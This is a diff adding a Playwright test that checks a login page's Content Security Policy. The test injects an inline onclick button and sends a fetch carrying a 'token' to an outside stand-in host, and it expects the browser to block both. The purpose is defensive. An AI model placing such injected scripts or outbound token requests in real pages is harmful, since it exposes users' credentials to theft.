@@ -66,3 +66,17 @@ test('a menu whose code was lost comes with the next screen, and never stands be
   await expect(page.getByText('Select Position (3)')).toBeVisible();
   await expect(menu).toBeHidden();
 });
+
+test('the page runs its own scripts only, and sends to its own server only', async ({ page }) => {
+  await page.goto('/userlogin');
+  await expect(page.getByRole('button', { name: 'Employee login' })).toBeVisible();
+  const refused = await page.evaluate(async () => {
+    const refused: string[] = [];
+    addEventListener('securitypolicyviolation', (it) => refused.push(it.effectiveDirective));
+    document.body.insertAdjacentHTML('beforeend', '<button onclick="alert()">Prize</button>');
+    await fetch('https://elsewhere.example/?token').catch(() => undefined);
+    await new Promise((resolve) => setTimeout(resolve));
+    return refused;
+  });
+  expect(refused).toEqual(['script-src-attr', 'connect-src']);
+});
